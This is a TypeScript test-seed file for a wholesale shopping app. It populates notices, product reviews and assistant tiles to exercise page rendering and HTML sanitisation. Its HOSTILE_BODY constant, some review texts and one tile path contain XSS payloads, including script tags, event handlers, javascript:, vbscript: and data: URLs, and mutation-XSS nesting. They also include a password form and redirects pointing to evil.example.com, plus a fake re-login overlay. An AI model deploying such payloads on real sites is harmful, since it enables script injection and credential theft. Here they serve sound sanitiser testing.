// Notices, reviews and life-assistant tiles for the reading screens: long and marked-up titles, wide
// and heavy bodies, a hostile body, a goods whose review groups all fill, masked reviewers, and a
// buyer of its own with an order to review. Own PRNG seed and id blocks: earlier rows keep theirs.
import type { Database } from 'better-sqlite3'
import { toSeconds } from '../db/time'
import { webPage } from '../db/routes'
import { rng } from './prng'
import { insertRow } from './seed'
import { finishedOrders } from './orders'
import { makeBuyer } from './buyer'
import type { SEED_IDS } from './seed'

type SeedIds = typeof SEED_IDS

const PRNG_SEED = 20240616
const DAY = 86400
/**
 * Ids are counted from these bases: notices run from 1601 to 1608, reviews start at 160001 and
 * tiles at 1601. Notices and tiles may share numbers because they live in different tables.
 */
const NOTICE_BLOCK = 1600
const REVIEW_BLOCK = 160000
const TILE_BLOCK = 1600

/** Notices by what they show. */
export const NOTICE_IDS = {
  longTitle: NOTICE_BLOCK + 1,
  ampTitle: NOTICE_BLOCK + 2,
  wide: NOTICE_BLOCK + 3,
  heavy: NOTICE_BLOCK + 4,
  hostile: NOTICE_BLOCK + 5,
  plain: NOTICE_BLOCK + 6,
  future: NOTICE_BLOCK + 7,
  withdrawn: NOTICE_BLOCK + 8,
} as const

/** The reviewing scenario's buyer: a finished order waiting for its review. */
export const REVIEWER_PHONE = '17016160001'

export const LONG_NOTICE_TITLE =
  '关于<b>2024年下半年</b>全平台商品配送时效、售后服务标准以及业代上门服务范围调整的详细说明，请各位采购商老板务必仔细阅读并相互转告'
/**
 * The cut applies to the whole address. Its first 41 characters, ten pairs of 25 and the nine
 * separators between them make exactly 300, so it ends cleanly after the tenth pair.
 */
const LONG_URL =
  `https://help.example.com/notice/delivery?${Array.from({ length: 24 }, (_, k) => `area${k}=hangzhou-district-${k}`).join('&')}`.slice(
    0,
    300,
  )

/**
 * Ten columns at a fixed 1400px make the table wider than a phone screen. Prices rise by one per
 * row, so the first price column runs from 30.00 to 35.00.
 */
const wideTable = `<table border="1" style="width:1400px"><thead><tr>${['商品', '规格', '单位', '一级价', '二级价', '三级价', '起订量', '产地', '保质期', '备注'].map((h) => `<th>${h}</th>`).join('')}</tr></thead><tbody>${Array.from(
  { length: 6 },
  (_, k) =>
    `<tr><td>批发商品${k + 1}</td><td>500ml×24瓶</td><td>箱</td><td>￥${30 + k}.00</td><td>￥${29 + k}.50</td><td>￥${28 + k}.80</td><td>5箱</td><td>浙江杭州</td><td>12个月</td><td>整车直发不拆箱</td></tr>`,
).join('')}</tbody></table>`

/**
 * The second picture has its tag and attributes in capitals, so handling that looks for lower case
 * alone would miss it. The English run is 45 + 6 × 20 = 165 letters without a place to break.
 */
const WIDE_BODY = `<h1>配送与售后标准</h1><h2>一、配送时效</h2><p>市区订单<strong>当日16:00前</strong>下单当天送达。</p>
<h3>参考价格表</h3>${wideTable}
<p><img src="/pics/notice/route-map.jpg" width="1200" height="800" alt="配送路线图"></p>
<p><IMG SRC="/pics/notice/seal.png" WIDTH="300" HEIGHT="300" ALT="平台印章"></p>
<p>详情见<a href="https://help.example.com/notice/delivery">配送说明页</a>。</p>
<p>完整地址：<a href="${LONG_URL}">${LONG_URL}</a></p>
<p>超长英文：Pneumonoultramicroscopicsilicovolcanoconiosis${'Supercalifragilistic'.repeat(6)}</p>`

function heavyBody(): string {
  const parts: string[] = ['<h2>年度优质供应商展示</h2>']
  for (let k = 1; k <= 20; k++) {
    parts.push(
      `<h3>第${k}家：优选供应商${k}号</h3><p><img src="/pics/notice/supplier-${k}.jpg" width="750" height="500" alt="供应商${k}"></p>`,
    )
    parts.push(
      `<p>${'该供应商常年为平台提供粮油、饮料、日化等品类的稳定货源，配送准时，售后响应快，获得众多便利店老板好评。'.repeat(12)}</p>`,
    )
  }
  const body = parts.join('')
  // Bytes are measured because string length would count a Chinese character as one. The filler
  // sentence is five characters, or 15 bytes, hence the division: 1000 bytes short gives 67
  // repeats, 1005 bytes. Rounding up keeps the result from falling below 40,000.
  const bytes = Buffer.byteLength(body)
  // 40 KB as sent: a Chinese character is three bytes of UTF-8
  return bytes >= 40_000 ? body : body + `<p>${'补充说明。'.repeat(Math.ceil((40_000 - bytes) / 15))}</p>`
}

/** Markup a sanitiser must defuse: scripts, handlers, script addresses, frames, forms, styles, vectors and an overlay. */
export const HOSTILE_BODY = [
  '<p>近期出现仿冒平台的钓鱼链接，请只通过本应用进货。</p>',
  '<script>window.__xss = 1; alert("script")</script>',
  '<img src="x" onerror="window.__xss = 2">',
  '<IMG SRC="x" ONERROR="window.__xss = 3">',
  '<p><a href="javascript:window.__xss=4">领取补贴</a> <a href="JaVaScRiPt:alert(5)">大写</a> <a href="java\tscript:alert(6)">夹空白</a> <a href=" javascript:alert(7)">前导空白</a> <a href="vbscript:msgbox(8)">vb</a></p>',
  '<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCg5KTwvc2NyaXB0Pg==">数据地址</a></p>',
  '<iframe src="javascript:alert(10)"></iframe><iframe srcdoc="&lt;script&gt;parent.__xss=11&lt;/script&gt;"></iframe>',
  '<object data="javascript:alert(12)"></object><embed src="javascript:alert(13)">',
  '<form action="https://evil.example.com/steal"><input name="pwd" placeholder="请输入密码"><button>提交</button></form>',
  '<style>body { display: none !important } * { visibility: hidden }</style>',
  '<meta http-equiv="refresh" content="0;url=https://evil.example.com/"><base href="https://evil.example.com/">',
  '<svg onload="window.__xss=14"><script>alert(15)</script></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="window.__xss=16"></style></mglyph></table></mtext></math>',
  '<noscript><p title="</noscript><img src=x onerror=window.__xss=17>"></p></noscript>',
  '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff;z-index:9999">系统升级，请点击<a href="https://evil.example.com/">这里</a>重新登录</div>',
  '<p onclick="window.__xss=18" onmouseover="alert(19)">平台客服不会索要您的密码或验证码。</p>',
].join('')

/** The goods of the demo buyer's finished orders waiting for a review. */
function demoOrderGoods(db: Database, ids: SeedIds): Set<number> {
  // The order ids travel as one JSON array that json_each turns into rows, so a single parameter
  // serves a list of any length, and an empty list gives an empty set. Gift lines are left out.
  return new Set(
    db
      .prepare(
        'SELECT DISTINCT goods_id FROM order_lines WHERE gift = 0 AND order_id IN (SELECT value FROM json_each(?))',
      )
      .pluck()
      .all(JSON.stringify(finishedOrders(db, ids.buyers.demo))) as number[],
  )
}

/** Main-city goods on sale without reviews, the edge goods and the demo buyer's ordered goods aside. */
function unreviewedGoods(db: Database, ids: SeedIds): number[] {
  // The answer changes as reviews are written, since a goods drops out with its first review. The
  // callers depend on this: seedNotices takes three goods from the front before reviewing them,
  // and reviewedGoods later finds the next one there.
  const demoGoods = demoOrderGoods(db, ids)
  const edge = new Set<number>(Object.values(ids.goods))
  return (
    db
      .prepare(
        `SELECT g.id FROM goods g JOIN stores s ON s.id = g.store_id WHERE g.on_sale = 1 AND s.city_id = ?
      AND NOT EXISTS (SELECT 1 FROM reviews r WHERE r.goods_id = g.id) ORDER BY g.id`,
      )
      .pluck()
      .all(ids.cities.main) as number[]
  ).filter((g) => !demoGoods.has(g) && !edge.has(g))
}

export function seedNotices(db: Database, ids: SeedIds, baseTime: number): void {
  // All random choices below draw from this one generator in sequence, so adding, removing or
  // moving a draw changes every later text, date and score.
  const r = rng(PRNG_SEED)
  const now = toSeconds(baseTime)
  const ago = (days: number) => now - Math.round(days * DAY)

  // ---- notices: twelve current with the earlier six, one not yet published, one withdrawn
  const notice = (id: number, title: string, body: string, created: number, shown = 1) =>
    insertRow(db, 'notices', { id, title, body, shown, sort: 10 + id - NOTICE_BLOCK, created_at: created })
  // The sort value follows from the id: 1601 gives 11 and 1608 gives 18, so a new notice takes its
  // place by its number.
  notice(
    NOTICE_IDS.longTitle,
    LONG_NOTICE_TITLE,
    '<p>各区域配送时效与售后标准见下文。</p><ul><li>市区：当日达</li><li>郊县：次日达</li></ul>',
    ago(2),
  )
  notice(
    NOTICE_IDS.ampTitle,
    '粮油&调味品类满减活动：满500减50',
    '<p>活动期间，粮油&amp;调味品类订单满500元立减50元。</p>',
    ago(4),
  )
  notice(NOTICE_IDS.wide, '配送与售后标准（附价格表）', WIDE_BODY, ago(9))
  notice(NOTICE_IDS.heavy, '年度优质供应商展示', heavyBody(), ago(16))
  notice(NOTICE_IDS.hostile, '关于防范钓鱼链接的安全提示', HOSTILE_BODY, ago(22))
  notice(NOTICE_IDS.plain, '春节期间客服值班安排', '<p>春节期间客服热线正常值班，服务时间9:00-18:00。</p>', ago(40))
  // This is the one notice dated after the base time, by three days.
  notice(NOTICE_IDS.future, '下月新品上架预告', '<p>下月将上架一批进口零食。</p>', now + 3 * DAY)
  notice(NOTICE_IDS.withdrawn, '已撤回的价格调整通知', '<p>此通知已撤回。</p>', ago(3), 0)

  // ---- reviews
  const reviewers = db.prepare('SELECT id FROM buyers ORDER BY id').pluck().all() as number[]
  // The counter is raised before use, so every review written here has an id above REVIEW_BLOCK,
  // which is the condition reviewedGoods searches by.
  let reviewId = REVIEW_BLOCK
  // Without a given buyer, authors rotate by review id: with 50 buyers, review 160001 falls to
  // index 1. The id is raised before the buyer is chosen, so both use the same number. A reply is
  // dated three hours after its review, and without one reply_at stays null.
  const review = (
    goods: number,
    score: number,
    content: string,
    at: number,
    o: { anonymous?: boolean; reply?: string; pics?: number; buyer?: number } = {},
  ) => {
    const id = insertRow(db, 'reviews', {
      id: ++reviewId,
      goods_id: goods,
      buyer_id: o.buyer ?? reviewers[reviewId % reviewers.length],
      order_line_id: null,
      score,
      content,
      anonymous: o.anonymous ? 1 : 0,
      reply: o.reply ?? '',
      reply_at: o.reply ? at + 3 * 3600 : null,
      created_at: at,
    })
    for (let p = 1; p <= (o.pics ?? 0); p++)
      insertRow(db, 'review_pictures', { review_id: id, img: `/pics/review/${id}-${p}.jpg`, sort: p })
  }
  const demoGoods = demoOrderGoods(db, ids)
  // This must run before the first review below is written, because goods with reviews are
  // filtered out. The three are the lowest ids that qualify.
  const [many, mostlyGood, few] = unreviewedGoods(db, ids)

  const GOOD = [
    '货很新鲜，日期都是最近的',
    '物流快，包装完好',
    '顾客反映口感不错，回头客多',
    '价格实惠，比批发市场方便',
    '第二次进货了，一如既往',
  ]
  const MEDIUM = ['还行，个别外箱有压痕', '一般，配送晚了半天', '和之前一批口味略有不同']
  const BAD = ['有两瓶漏液，联系了售后', '日期不新鲜，不太满意', '少发了一提']
  const REPLIES = [
    '感谢老板支持，我们会继续保证货源新鲜！',
    '非常抱歉给您带来不便，已安排补发。',
    '感谢反馈，已提醒仓库加强包装。',
  ]
  // These go to the five newest reviews of the first goods, whatever their scores. The fourth is
  // 500 characters long and the last is empty, for a review with a score alone.
  const ODD = [
    '<script>alert("评价")</script>好评',
    '<img src=x onerror=alert(1)>不错',
    '粮油&调味一起进，省心&省事',
    '很好'.repeat(250),
    '',
  ]
  // 37: 25 good, 7 medium, 5 bad; 9 with pictures (one of exactly 3), 10 replied, 8 anonymous
  const scores = [
    ...Array(25)
      .fill(0)
      .map((_, k) => 4 + (k % 2)),
    ...Array(7).fill(3),
    ...Array(5)
      .fill(0)
      .map((_, k) => 1 + (k % 2)),
  ]
  // Indexes are sampled instead of scores, so the groups mix across the dates. In the loop below k
  // decides the score, while n, the place in time, decides pictures, reply and anonymity.
  const order = r.sample(
    scores.map((_, k) => k),
    scores.length,
  )
  // Keys are places in the loop counted from 0, not review ids, and values are picture counts.
  // Places 0 to 36 exist, so a larger key would have no effect.
  const pictured = new Map([
    [1, 3],
    [3, 1],
    [6, 5],
    [9, 2],
    [12, 4],
    [17, 1],
    [22, 2],
    [28, 5],
    [33, 4],
  ])
  // Time only moves backwards from here, so a higher review id in this group never means a newer
  // review.
  let at = ago(1)
  order.forEach((k, n) => {
    const score = scores[k]
    const text = n < ODD.length ? ODD[n] : score >= 4 ? r.pick(GOOD) : score === 3 ? r.pick(MEDIUM) : r.pick(BAD)
    // the 2nd and 3rd share their second
    if (n !== 2) at -= r.int(3600, 3 * DAY)
    // Replies fall on places 0, 4 … 36, ten in all. Anonymous ones fall on 1, 5 … 29, and the n <
    // 33 bound keeps that at eight. The remainders differ, so no review here is both.
    review(many, score, text, at, {
      anonymous: n % 4 === 1 && n < 33,
      reply: n % 4 === 0 ? r.pick(REPLIES) : undefined,
      pics: pictured.get(n) ?? 0,
    })
  })
  // The first twelve alternate between 4 and 5, and the last three score 3. They lie three days
  // apart, from 2 to 44 days ago.
  for (let k = 0; k < 15; k++)
    review(mostlyGood, k < 12 ? 4 + (k % 2) : 3, k < 12 ? r.pick(GOOD) : r.pick(MEDIUM), ago(2 + k * 3))
  // The array of texts is built in full on each pass, so every round makes three draws though it
  // uses one. Picking just the needed text would shift all the draws after it.
  for (let k = 0; k < 3; k++)
    review(few, [5, 3, 1][k], [r.pick(GOOD), r.pick(MEDIUM), r.pick(BAD)][k], ago(5 + k * 10), {
      pics: k === 0 ? 2 : 0,
    })
  // The numeric sort gives the goods a fixed order, so each receives the same draws on every run;
  // the default sort would compare the ids as text.
  for (const g of [...demoGoods].sort((a, b) => a - b)) {
    review(g, 5, r.pick(GOOD), ago(r.int(3, 60)), { buyer: ids.buyers.other })
    review(g, 4, r.pick(GOOD), ago(r.int(3, 60)), { anonymous: true })
  }

  // ---- tiles: ten with a long title without a picture and a data: address
  insertRow(db, 'aide_tiles', {
    id: TILE_BLOCK + 1,
    title: '社区团购与同城配送服务查询（含营业时间）',
    img: '',
    path: webPage('express'),
    sort: 8,
  })
  insertRow(db, 'aide_tiles', {
    id: TILE_BLOCK + 2,
    title: '优惠券',
    img: '/pics/aide/10.png',
    path: 'data:text/html,<script>alert(1)</script>',
    sort: 9,
  })

  // The list of reviewers was read before this buyer is made, so the rotation above assigns it no
  // review. It takes baseTime itself, not the converted now.
  makeBuyer(db, { phone: REVIEWER_PHONE, orders: [{ state: 3 }] }, baseTime)
}

/** The seeded goods by how their reviews fill: 37 across every group, 12 good and 3 medium, 3, none. */
export function reviewedGoods(
  db: Database,
  ids: SeedIds,
): { many: number; mostlyGood: number; few: number; none: number } {
  // Goods are recognised purely by their exact number of reviews in this block. The demo buyer's
  // goods get two each and so match none of 37, 15 or 3. One more review above the block base on a
  // listed goods would make its lookup return undefined.
  const count = db
    .prepare(
      'SELECT goods_id FROM reviews WHERE id > ? GROUP BY goods_id HAVING COUNT(*) = ? ORDER BY goods_id LIMIT 1',
    )
    .pluck()
  // The last entry is right only after seedNotices has run; before that, the first unreviewed
  // goods is the one about to receive 37 reviews.
  return {
    many: count.get(REVIEW_BLOCK, 37) as number,
    mostlyGood: count.get(REVIEW_BLOCK, 15) as number,
    few: count.get(REVIEW_BLOCK, 3) as number,
    none: unreviewedGoods(db, ids)[0],
  }
}
